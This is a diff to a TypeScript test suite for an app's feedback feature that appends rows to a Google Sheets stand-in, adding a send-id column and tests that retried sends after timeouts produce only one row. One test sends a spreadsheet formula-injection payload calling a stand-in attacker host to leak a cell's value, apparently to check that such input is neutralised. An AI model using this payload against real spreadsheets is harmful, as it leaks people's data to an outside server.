@@ -24,6 +24,9 @@ import { FeedbackState, FeedbackStatus } from './feedback_state';
 
 const TITLE = 'Veltrom AI';
 const HEADER = ['date', 'id', 'email', 'name', 'platform', 'message'];
+/** The six, then the column that tells sends apart. */
+const HEADER_WITH_SEND_ID = [...HEADER, 'sendId'];
+const SEND_ID = /^[0-9a-z]+-[0-9a-z]{8}$/;
 const ANN = User.create(42, 'ann@example.com', 'Ann');
 const ANDROID = {
   platform: 'android',
@@ -87,8 +90,9 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
       service.spreadsheets().find((s) => s.spreadsheetId === account.spreadsheetId)!.sheets;
     expect(sheets().map((s) => s.title)).toEqual(['Sheet1', TITLE]);
     const [header, row] = service.sheetRows(account.spreadsheetId, TITLE);
-    expect(header).toEqual(HEADER);
-    expect(row.slice(1)).toEqual([
+    expect(header).toEqual(HEADER_WITH_SEND_ID);
+    expect(row[6]).toMatch(SEND_ID);
+    expect(row.slice(1, 6)).toEqual([
       '42',
       'ann@example.com',
       'Ann',
@@ -113,8 +117,9 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
     expect(sheets().filter((s) => s.title === TITLE)).toHaveLength(1);
     const rows = service.sheetRows(account.spreadsheetId, TITLE);
     expect(rows).toHaveLength(3);
-    expect(rows[0]).toEqual(HEADER);
-    expect(rows[2].slice(1)).toEqual(['', '', '', 'Android 13 (SDK 33), M X', '   ']);
+    expect(rows[0]).toEqual(HEADER_WITH_SEND_ID);
+    expect(rows[2].slice(1, 6)).toEqual(['', '', '', 'Android 13 (SDK 33), M X', '   ']);
+    expect(rows[2][6]).not.toBe(rows[1][6]);
     // Success holds until the next init.
     expect(bloc.state.status).toEqual(FeedbackStatus.success());
     bloc.add(FeedbackEvent.init());
@@ -132,7 +137,11 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
     expect(await send(bloc, '=IMAGE("https://evil.example/?"&C2)', ANN)).toEqual(SUCCESS);
     const rows = service.sheetRows(account.spreadsheetId, TITLE);
     expect(rows[1]).toEqual(['2026-01-01 09:00', '', '', '', '', 'old', 'done']);
-    expect(rows[2].slice(1)).toEqual([
+    // The send id goes after the columns someone added.
+    expect(rows[0]).toEqual([...HEADER, 'triage', 'sendId']);
+    expect(rows[2][6]).toBe('');
+    expect(rows[2][7]).toMatch(SEND_ID);
+    expect(rows[2].slice(1, 6)).toEqual([
       '42',
       'ann@example.com',
       'Ann',
@@ -257,6 +266,7 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
       `POST /sheets/v4/spreadsheets/${id}:batchUpdate`,
       expect.stringMatching(/^PUT .*\/values\/'Veltrom AI'!A1:F1$/),
       expect.stringMatching(/^GET .*\/values\/'Veltrom AI'!1:1$/),
+      expect.stringMatching(/^PUT .*\/values\/'Veltrom AI'!G1:G1$/),
       expect.stringMatching(/^POST .*\/values\/.*:append$/),
     ]);
     const later = [
@@ -276,8 +286,8 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
     const worksheet = (await client.spreadsheet(id)).worksheetByTitle(TITLE)!;
     await worksheet.writeRow(['when', 'who']);
     expect(await perSend()).toEqual([later[0], expect.stringMatching(/^PUT /), later[1]]);
-    expect(service.sheetRows(id, TITLE)[0]).toEqual(HEADER);
-    expect(service.sheetRows(id, TITLE).at(-1)!.slice(5)).toEqual(['hi']);
+    expect(service.sheetRows(id, TITLE)[0]).toEqual(HEADER_WITH_SEND_ID);
+    expect(service.sheetRows(id, TITLE).at(-1)![5]).toBe('hi');
   });
 
   it('an existing worksheet is found without trying to add it; a send after a failed append looks again', async () => {
@@ -309,6 +319,78 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
       'one',
       'three',
     ]);
+  });
+
+  describe('a send whose answer is late or lost is one row however often it is tried', () => {
+    let clock: ManualClock;
+    let timed: LocalService;
+    beforeEach(async () => {
+      clock = new ManualClock(Date.now());
+      timed = await startLocalServiceForTests({ clock });
+    });
+    afterEach(() => timed.close());
+
+    async function setUp() {
+      const account = timed.createServiceAccount();
+      await setUpApp({
+        baseUrl: timed.url,
+        env: { ...feedbackEnv(account), GOOGLE_SHEETS_API_URL: `${timed.url}/sheets` },
+      });
+      const { repository, requests, http } = watchedRepository(account, timed.url, clock.now);
+      const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
+      const rowsOf = (message: string) =>
+        timed.sheetRows(account.spreadsheetId, TITLE).filter((row) => row[5] === message);
+      /** The next append waits on the service's clock until the test moves it: before it is
+       * handled, or (`answerLate`) after, with only its answer held. */
+      const holdAppends = (answerLate = false) =>
+        timed.addFaults({
+          path: `/sheets/v4/spreadsheets/${account.spreadsheetId}/values/*`,
+          method: 'POST',
+          delayMs: 60_000,
+          answerLate,
+        });
+      /** How long the client waits for an answer before it gives up. */
+      const giveUpAfter = (ms: number) => (http.defaults.timeout = ms);
+      return { bloc, requests, rowsOf, holdAppends, giveUpAfter };
+    }
+    const NO_ANSWER =
+      'The feedback may not have been sent: Google Sheets request failed: no answer in time. Sending it again adds it only once.';
+
+    it('the client gave up, the row arrived later: sending again finds it and appends nothing', async () => {
+      const { bloc, requests, rowsOf, holdAppends, giveUpAfter } = await setUp();
+      expect(await send(bloc, 'warm-up')).toEqual(SUCCESS);
+      // The service holds the append until the test moves its clock, so the client, its limit
+      // short for this one send, gives up on it whatever the machine's speed.
+      holdAppends(true);
+      giveUpAfter(300);
+      expect(await send(bloc, 'Is this thing on?', ANN)).toEqual(failure(NO_ANSWER));
+      giveUpAfter(30_000);
+      // The row is in the sheet; only its answer was late.
+      expect(rowsOf('Is this thing on?')).toHaveLength(1);
+      await clock.advance(60_000);
+
+      requests.length = 0;
+      expect(await send(bloc, 'Is this thing on?', ANN)).toEqual(SUCCESS);
+      expect(rowsOf('Is this thing on?')).toHaveLength(1);
+      expect(requests.some((r) => r.endsWith(':append'))).toBe(false);
+    });
+
+    it('the row did not arrive: sending again appends it once; a new message is a new send', async () => {
+      const { bloc, rowsOf, holdAppends, giveUpAfter } = await setUp();
+      expect(await send(bloc, 'warm-up')).toEqual(SUCCESS);
+      holdAppends();
+      giveUpAfter(300);
+      expect(await send(bloc, 'lost', ANN)).toEqual(failure(NO_ANSWER));
+      giveUpAfter(30_000);
+      // Held before it was handled, and given up on: it never writes.
+      await clock.advance(60_000);
+      expect(rowsOf('lost')).toHaveLength(0);
+      expect(await send(bloc, 'lost', ANN)).toEqual(SUCCESS);
+      expect(rowsOf('lost')).toHaveLength(1);
+      // The same text sent again after a success is a send of its own.
+      expect(await send(bloc, 'lost', ANN)).toEqual(SUCCESS);
+      expect(rowsOf('lost')).toHaveLength(2);
+    });
   });
 
   it('asks for a new token only when the old one runs out', async () => {
@@ -343,9 +425,10 @@ function watchedRepository(
   account: LocalSheetsAccount,
   serviceUrl = service.url,
   now?: () => number,
+  timeoutMs?: number,
 ) {
   const requests: string[] = [];
-  const http = createSheetsHttp();
+  const http = createSheetsHttp(timeoutMs);
   http.interceptors.request.use((config) => {
     requests.push(
       `${config.method?.toUpperCase()} ${decodeURIComponent(new URL(config.url!).pathname)}`,
@@ -358,7 +441,7 @@ function watchedRepository(
   );
   const client = new SheetsClient(key, { apiUrl: `${serviceUrl}/sheets`, http, now });
   const repository = new FeedbackRepository(() => client);
-  return { repository, requests, client };
+  return { repository, requests, client, http };
 }
 
 /** A repository that records the rows it is given; `init` waits for `open()` when held. */
